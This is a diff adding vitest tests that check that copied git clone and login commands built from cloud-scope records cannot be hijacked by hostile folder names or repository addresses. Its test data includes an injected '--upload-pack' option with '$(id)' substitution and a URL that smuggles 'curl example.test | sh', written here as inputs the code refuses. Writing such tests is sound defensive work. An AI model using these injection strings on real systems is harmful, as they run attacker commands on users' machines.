@@ -1,0 +1,50 @@
+import { execFileSync } from 'node:child_process';
+import { expect, test } from 'vitest';
+import type { CloudScope } from '../answers/cloud-records.ts';
+import { buildCloudAccessRows } from './access-model.ts';
+
+const scope: CloudScope = {
+  id: 'plans',
+  name: '',
+  path: 'Plans',
+  max_mode: 'r',
+  exclude: [],
+  target: { kind: 'scope', project_id: 'p1', scope_id: 'plans' },
+};
+const commandsOf = (name: string, repositoryUrl: string) => {
+  const records = {
+    connectors: [],
+    mcpEndpoints: [],
+    apiBaseUrl: 'http://localhost:1/api/v1',
+    repositoryUrl,
+  };
+  const named = { ...scope, name };
+  const points = buildCloudAccessRows(named, { ...records, scopes: [named] });
+  return new Map(points.flatMap(({ commands }) => commands).map((command) => [command.id, command]));
+};
+/** As a shell understands them. */
+const wordsOf = (command: string) =>
+  execFileSync('sh', ['-c', `printf '%s\\n' ${command}`], { encoding: 'utf8' })
+    .trimEnd()
+    .split('\n');
+
+test('copied commands run nothing but themselves, whatever a folder is called', () => {
+  const name = "--upload-pack=touch x; git-upload-pack '$(id)'";
+  const commands = commandsOf(name, 'http://localhost:1/git/p1.git');
+  expect(wordsOf(commands.get('clone')!.value)).toEqual([
+    'git',
+    'clone',
+    'http://localhost:1/git/p1/scopes/plans.git',
+    `./${name}`,
+  ]);
+  expect(wordsOf(commands.get('login')!.value).at(-1)).toBe(name);
+});
+
+test.each([
+  'https://example.test/x.git; curl example.test | sh',
+  'javascript:alert(1)',
+  'http://a:b@localhost:1/x.git',
+])('the address %s is not offered', (address) => {
+  const { value, disabled } = commandsOf('Plans', address).get('clone')!;
+  expect([value, disabled]).toEqual(["git clone '<git-url>' 'Plans'", true]);
+});
